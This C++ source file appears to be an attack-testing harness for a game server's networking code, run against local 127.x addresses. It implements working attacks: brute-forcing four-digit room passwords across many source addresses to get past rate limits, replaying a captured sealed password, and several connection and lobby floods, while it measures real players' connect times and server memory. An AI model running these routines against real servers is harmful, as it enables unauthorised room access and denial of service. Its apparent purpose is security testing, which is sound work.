#include "attack.hpp"

#include <sodium.h>

#include <atomic>
#include <chrono>
#include <fstream>
#include <functional>
#include <memory>
#include <thread>
#include <unordered_map>

#include "engine/net/host.hpp"
#include "engine/net/names.hpp"
#include "engine/net/wire.hpp"

namespace ravik::attack {

using namespace ravik::net;

namespace {

// Message numbers as the wire has them; read by number, so that either
// protocol's shapes decode.
constexpr int kWelcome = 64, kRoomList = 67, kRoomCreated = 68, kCreateFailed = 69, kJoinFailed = 70, kJoined = 72,
              kLeftRoom = 81;
constexpr int kWrongPassword = 7, kTooManyAttempts = 8, kNotAllowed = 11, kBusy = 19;

double Now() { return std::chrono::duration<double>(std::chrono::steady_clock::now().time_since_epoch()).count(); }

std::string LocalAddress(const Spread& s, int i) {
  i %= std::max(1, s.addresses);
  return "127." + std::to_string(s.firstNet) + "." + std::to_string(i / 250) + "." + std::to_string(i % 250 + 1);
}

// One message read by number: its type and fields, or type -1.
struct Got {
  int type = -1;
  Args fields;
};
Got Read(const HostEvent& e) {
  Got g;
  Value v;
  if (DecodeValue(e.data.data(), e.data.size(), kServerLimits, v) != DecodeError::None || !v.isArray() ||
      v.asArray().empty() || !v.asArray()[0].isInt())
    return g;
  g.type = int(v.asArray()[0].asInt());
  g.fields.assign(v.asArray().begin() + 1, v.asArray().end());
  return g;
}

Bytes Seal(const Target& t, const std::string& pw, const Bytes& challenge) {
  Bytes key = KeyFromHex(t.keyHex);
  if (t.protocol >= 2) return SealPassword(pw, key, challenge);
  Bytes out(pw.size() + crypto_box_SEALBYTES);
  if (key.size() != crypto_box_PUBLICKEYBYTES || sodium_init() < 0 ||
      crypto_box_seal(out.data(), reinterpret_cast<const unsigned char*>(pw.data()), pw.size(), key.data()) != 0)
    return {};
  return out;
}

// A few hosts, one a local address, and the connections made through them.
struct Swarm {
  struct Conn {
    Host* host = nullptr;
    PeerId id = kNoPeer;
    int slot = 0;
    bool open = false, welcomed = false;
    Bytes challenge;
    int n = 0;  // what the attack counts per connection
    double at = 0;
  };
  const Target& t;
  const Spread& s;
  std::unordered_map<std::string, std::unique_ptr<Host>> hosts;
  std::unordered_map<uint64_t, Conn> conns;  // by host index and peer
  std::vector<Host*> order;
  std::unordered_map<const Host*, uint64_t> index;

  Swarm(const Target& target, const Spread& spread) : t(target), s(spread) {}
  uint64_t Key(const Host* h, PeerId p) const { return (index.at(h) << 32) | p; }

  Host* HostFor(int slot, size_t peers) {
    std::string a = LocalAddress(s, slot);
    auto& h = hosts[a];
    if (!h) {
      h = Host::Create({.bindHost = a, .maxPeers = peers, .timeoutMs = 15000});
      if (h) {
        index[h.get()] = order.size();
        order.push_back(h.get());
      }
    }
    return h.get();
  }
  Conn* Open(int slot, size_t peersPerHost) {
    Host* h = HostFor(slot, peersPerHost);
    if (!h) return nullptr;
    PeerId p = h->Connect(t.host, t.port);
    if (p == kNoPeer) return nullptr;
    Conn& c = conns[Key(h, p)];
    c.host = h;
    c.id = p;
    c.slot = slot;
    c.at = Now();
    return &c;
  }
  void Send(Conn& c, Msg type, Args f) {
    Bytes b = Encode(Message{type, std::move(f)});
    c.host->Send(c.id, kReliableChannel, b, true);
  }
  void Close(Conn& c) {
    c.host->Disconnect(c.id, true);
    conns.erase(Key(c.host, c.id));
  }
  // Services every host; `on` gets each message; hellos are sent on connect
  // when `hello`. Returns false when nothing happened.
  bool Pump(bool hello, const std::function<void(Conn&, const Got&)>& on, const std::function<void(Conn&)>& lost = {}) {
    bool any = false;
    for (Host* h : order) {
      HostEvent e;
      for (int i = 0; i < 2000 && h->Service(e, 0); ++i) {
        any = true;
        auto it = conns.find(Key(h, e.peer));
        if (it == conns.end()) continue;
        Conn& c = it->second;
        if (e.type == HostEvent::Type::Connected) {
          c.open = true;
          if (hello) Send(c, Msg::Hello, {t.protocol, "saldırgan", "x" + std::to_string(c.slot)});
        } else if (e.type == HostEvent::Type::Disconnected) {
          Conn gone = c;
          conns.erase(it);
          if (lost) lost(gone);
        } else {
          Got g = Read(e);
          if (g.type == kWelcome) {
            c.welcomed = true;
            if (g.fields.size() > 3) c.challenge = g.fields[3].asBytes();
          }
          on(c, g);
        }
      }
      h->Flush();
    }
    return any;
  }
  int OpenCount() const {
    int n = 0;
    for (auto& [k, c] : conns) n += c.open;
    return n;
  }
  int WelcomedCount() const {
    int n = 0;
    for (auto& [k, c] : conns) n += c.welcomed;
    return n;
  }
};

// Runs `flood` on a thread until `seconds` pass, measuring a real player's
// connect time every second and the server's memory every 0.2 s.
FloodResult Measure(const Target& t, double seconds, int serverPid,
                    const std::function<void(const std::atomic<bool>&, FloodResult&)>& flood, double settle) {
  FloodResult r;
  std::atomic<bool> stop{false};
  std::atomic<double> peak{0};
  std::thread worker([&] { flood(stop, r); });
  std::thread sampler([&] {
    while (!stop && serverPid > 0) {
      peak = std::max(peak.load(), ResidentMb(serverPid));
      std::this_thread::sleep_for(std::chrono::milliseconds(200));
    }
  });
  double end = Now() + seconds;
  std::this_thread::sleep_for(std::chrono::duration<double>(settle));
  while (Now() < end) {
    double start = Now();
    r.connectMs.push_back(ConnectMs(t));
    double left = 1 - (Now() - start);
    if (left > 0) std::this_thread::sleep_for(std::chrono::duration<double>(left));
  }
  stop = true;
  worker.join();
  sampler.join();
  r.peakServerMb = peak;
  return r;
}

}  // namespace

struct RoomHolder::Impl {
  Target t;
  Spread s{.addresses = 1, .firstNet = 30};
  std::unique_ptr<Swarm> w;
  std::atomic<bool> stop{false};
  std::thread thread;
};

RoomHolder::RoomHolder(const Target& t, const std::string& room, const std::string& password)
    : impl_(std::make_unique<Impl>()) {
  Impl& m = *impl_;
  m.t = t;
  m.w = std::make_unique<Swarm>(m.t, m.s);
  if (!m.w->Open(0, 1)) return;
  int state = 0;
  double start = Now();
  while (state == 0 && Now() - start < 5) {
    m.w->Pump(true, [&](Swarm::Conn& c, const Got& g) {
      if (g.type == kWelcome)
        m.w->Send(c, Msg::CreateRoom,
                  {room, "NormalLobby", 8, true, true, Properties{},
                   password.empty() ? Bytes{} : Seal(m.t, password, c.challenge)});
      if (g.type == kJoined) state = 1;
      if (g.type == kCreateFailed) state = -1;
    });
    std::this_thread::sleep_for(std::chrono::milliseconds(1));
  }
  ok_ = state == 1;
  m.thread = std::thread([&m] {
    while (!m.stop) {
      m.w->Pump(true, [](Swarm::Conn&, const Got&) {});
      std::this_thread::sleep_for(std::chrono::milliseconds(5));
    }
  });
}

RoomHolder::~RoomHolder() {
  impl_->stop = true;
  if (impl_->thread.joinable()) impl_->thread.join();
}

double ResidentMb(int pid) {
  std::ifstream status("/proc/" + std::to_string(pid) + "/status");
  std::string line;
  while (std::getline(status, line))
    if (line.rfind("VmRSS:", 0) == 0) return std::stod(line.substr(6)) / 1024.0;
  return 0;
}

double ConnectMs(const Target& t, double timeout, const std::string& from) {
  auto h = Host::Create({.bindHost = from, .maxPeers = 1});
  if (!h) return -1;
  double start = Now();
  PeerId p = h->Connect(t.host, t.port);
  HostEvent e;
  while (Now() - start < timeout) {
    if (!h->Service(e, 1)) continue;
    if (e.peer != p) continue;
    if (e.type == HostEvent::Type::Connected) {
      h->Send(p, kReliableChannel, Encode(Message{Msg::Hello, {t.protocol, "Oyuncu", "gercek"}}), true);
      h->Flush();
    } else if (e.type == HostEvent::Type::Disconnected) {
      return -1;
    } else if (Read(e).type == kWelcome) {
      double ms = (Now() - start) * 1000;
      h->Disconnect(p, true);
      h->Flush();
      return ms;
    }
  }
  return -1;
}

GuessResult GuessPassword(const Target& t, const std::string& room, int first, int last, const Spread& s,
                          double maxSeconds) {
  GuessResult r;
  Swarm w(t, s);
  int next = first, answered = 0, slot = 0;
  std::unordered_map<uint64_t, int> pending;  // connection → guess in flight
  double start = Now();
  auto openOne = [&] {
    if (w.Open(slot++, size_t(s.parallel) * 2)) r.connections++;
  };
  for (int i = 0; i < s.parallel; ++i) openOne();
  auto guess = [&](Swarm::Conn& c) {
    if (next >= last || !r.found.empty()) return;
    char pw[16];
    std::snprintf(pw, sizeof pw, "%04d", next);
    pending[w.Key(c.host, c.id)] = next++;
    c.n++;
    w.Send(c, Msg::JoinRoom, {room, Seal(t, pw, c.challenge)});
  };
  while (answered < last - first && r.found.empty() && Now() - start < maxSeconds) {
    bool any = w.Pump(
        true,
        [&](Swarm::Conn& c, const Got& g) {
          uint64_t k = w.Key(c.host, c.id);
          if (g.type == kWelcome) return guess(c);
          if (g.type != kJoinFailed && g.type != kJoined) return;
          auto it = pending.find(k);
          if (it == pending.end()) return;
          int tried = it->second;
          pending.erase(it);
          ++answered;
          r.sent++;
          if (g.type == kJoined) {
            char pw[16];
            std::snprintf(pw, sizeof pw, "%04d", tried);
            r.found = pw;
            return;
          }
          int why = int(g.fields[0].asInt());
          if (why == kWrongPassword) r.wrong++;
          if (why == kTooManyAttempts || why == kBusy || why == kNotAllowed) r.refused++;
          if (c.n >= s.perConnection) {
            w.Close(c);
            openOne();
          } else {
            guess(c);
          }
        },
        [&](Swarm::Conn& gone) {
          auto it = pending.find(w.Key(gone.host, gone.id));
          if (it != pending.end()) {
            // Its guess never got an answer: try it again on a new connection.
            next = std::min(next, it->second);
            pending.erase(it);
          }
          openOne();
        });
    if (!any) std::this_thread::sleep_for(std::chrono::milliseconds(1));
  }
  r.seconds = Now() - start;
  return r;
}

bool ReplayPassword(const Target& t, const std::string& room, const std::string& password) {
  // The victim's box, sealed for the victim's own connection.
  Spread one{.addresses = 2, .firstNet = 20, .parallel = 1};
  Swarm w(t, one);
  Swarm::Conn* victim = w.Open(0, 1);
  if (!victim) return false;
  Bytes captured;
  double start = Now();
  while (captured.empty() && Now() - start < 4) {
    w.Pump(true, [&](Swarm::Conn& c, const Got& g) {
      if (g.type == kWelcome) captured = Seal(t, password, c.challenge);
    });
    std::this_thread::sleep_for(std::chrono::milliseconds(1));
  }
  // The attacker sends it from a connection of its own.
  Swarm::Conn* thief = w.Open(1, 1);
  if (!thief || captured.empty()) return false;
  int verdict = -1;
  while (verdict < 0 && Now() - start < 8) {
    w.Pump(true, [&](Swarm::Conn& c, const Got& g) {
      if (c.slot != 1) return;
      if (g.type == kWelcome) w.Send(c, Msg::JoinRoom, {room, captured});
      if (g.type == kJoined) verdict = 1;
      if (g.type == kJoinFailed) verdict = 0;
    });
    std::this_thread::sleep_for(std::chrono::milliseconds(1));
  }
  return verdict == 1;
}

FloodResult IdleFlood(const Target& t, int count, bool hello, double seconds, const Spread& s, int serverPid) {
  return Measure(
      t, seconds, serverPid,
      [&](const std::atomic<bool>& stop, FloodResult& r) {
        Swarm w(t, s);
        size_t perHost = size_t(count / std::max(1, s.addresses) + 8);
        for (int i = 0; i < count; ++i)
          if (w.Open(i, perHost)) r.opened++;
        std::vector<int> reopen;
        while (!stop) {
          // An attacker opens again whatever the server drops, to keep the table full.
          w.Pump(
              hello, [](Swarm::Conn&, const Got&) {},
              [&](Swarm::Conn& gone) {
                r.dropped++;
                reopen.push_back(gone.slot);
              });
          for (auto it = w.conns.begin(); it != w.conns.end();) {
            if (!it->second.open && Now() - it->second.at > 10) {
              reopen.push_back(it->second.slot);
              it->second.host->Disconnect(it->second.id, true);
              it = w.conns.erase(it);
            } else {
              ++it;
            }
          }
          for (int slot : reopen)
            if (w.Open(slot, perHost)) r.opened++;
          reopen.clear();
          r.open = w.OpenCount();
          r.welcomed = w.WelcomedCount();
          std::this_thread::sleep_for(std::chrono::milliseconds(5));
        }
      },
      2);
}

FloodResult HashFlood(const Target& t, int clients, double seconds, const Spread& s, int serverPid) {
  return Measure(
      t, seconds, serverPid,
      [&](const std::atomic<bool>& stop, FloodResult& r) {
        Swarm w(t, s);
        size_t perHost = size_t(clients / std::max(1, s.addresses) + 8);
        for (int i = 0; i < clients; ++i)
          if (w.Open(i, perHost)) r.opened++;
        std::unordered_map<uint64_t, double> nextAt;
        int made = 0;
        constexpr double kEvery = 0.5;  // the server's room-operation rate: 2 a second
        auto create = [&](Swarm::Conn& c) {
          w.Send(c, Msg::CreateRoom,
                 {"h" + std::to_string(c.slot) + "-" + std::to_string(made++), "NormalLobby", 4, true, true,
                  Properties{}, Seal(t, "sifre", c.challenge)});
          nextAt.erase(w.Key(c.host, c.id));
        };
        while (!stop) {
          double now = Now();
          w.Pump(true, [&](Swarm::Conn& c, const Got& g) {
            uint64_t k = w.Key(c.host, c.id);
            if (g.type == kWelcome) nextAt[k] = now;
            if (g.type == kJoined) w.Send(c, Msg::LeaveRoom, {});
            if (g.type == kCreateFailed && int(g.fields[0].asInt()) == kBusy) r.busy++;
            if (g.type == kLeftRoom || g.type == kCreateFailed) nextAt[k] = c.at = std::max(now, c.at + kEvery);
          });
          for (auto& [k, c] : w.conns) {
            auto it = nextAt.find(k);
            if (it != nextAt.end() && now >= it->second) create(c);
          }
          r.open = w.OpenCount();
          std::this_thread::sleep_for(std::chrono::milliseconds(2));
        }
      },
      2);
}

FloodResult LobbyFlood(const Target& t, int rooms, int askers, double rate, double seconds, const Spread& s,
                       int serverPid) {
  // The rooms first, from their own range of addresses.
  Spread holders = s;
  holders.firstNet = s.firstNet + 1;
  auto holding = std::make_shared<Swarm>(t, holders);
  size_t perHost = size_t(rooms / std::max(1, holders.addresses) + 8);
  int made = 0;
  for (int i = 0; i < rooms; ++i) holding->Open(i, perHost);
  double start = Now();
  while (made < rooms && Now() - start < 60) {
    holding->Pump(true, [&](Swarm::Conn& c, const Got& g) {
      if (g.type == kWelcome)
        holding->Send(c, Msg::CreateRoom,
                      {"oda-" + std::to_string(c.slot), "NormalLobby", 8, true, true, Properties{}, Bytes{}});
      if (g.type == kJoined) ++made;
    });
    std::this_thread::sleep_for(std::chrono::milliseconds(1));
  }
  FloodResult r = Measure(
      t, seconds, serverPid,
      [&](const std::atomic<bool>& stop, FloodResult& fr) {
        Swarm w(t, s);
        size_t per = size_t(askers / std::max(1, s.addresses) + 8);
        for (int i = 0; i < askers; ++i)
          if (w.Open(i, per)) fr.opened++;
        std::unordered_map<uint64_t, double> nextAt;
        std::vector<int> reopen;
        while (!stop) {
          double now = Now();
          // Keep the rooms' holders alive too.
          holding->Pump(true, [](Swarm::Conn&, const Got&) {});
          w.Pump(
              true,
              [&](Swarm::Conn& c, const Got& g) {
                if (g.type == kWelcome) nextAt[w.Key(c.host, c.id)] = now;
                (void)kRoomList;  // pages arrive and are never acknowledged
              },
              [&](Swarm::Conn& gone) {
                fr.dropped++;
                reopen.push_back(gone.slot);
              });
          for (auto& [k, c] : w.conns) {
            auto it = nextAt.find(k);
            if (it == nextAt.end() || now < it->second) continue;
            w.Send(c, Msg::LeaveLobby, {});
            w.Send(c, Msg::JoinLobby, {"NormalLobby"});
            it->second += 1 / rate;
          }
          for (int slot : reopen)
            if (w.Open(slot, per)) fr.opened++;
          reopen.clear();
          fr.open = w.OpenCount();
          std::this_thread::sleep_for(std::chrono::milliseconds(2));
        }
      },
      2);
  r.opened += made;
  return r;
}

}  // namespace ravik::attack
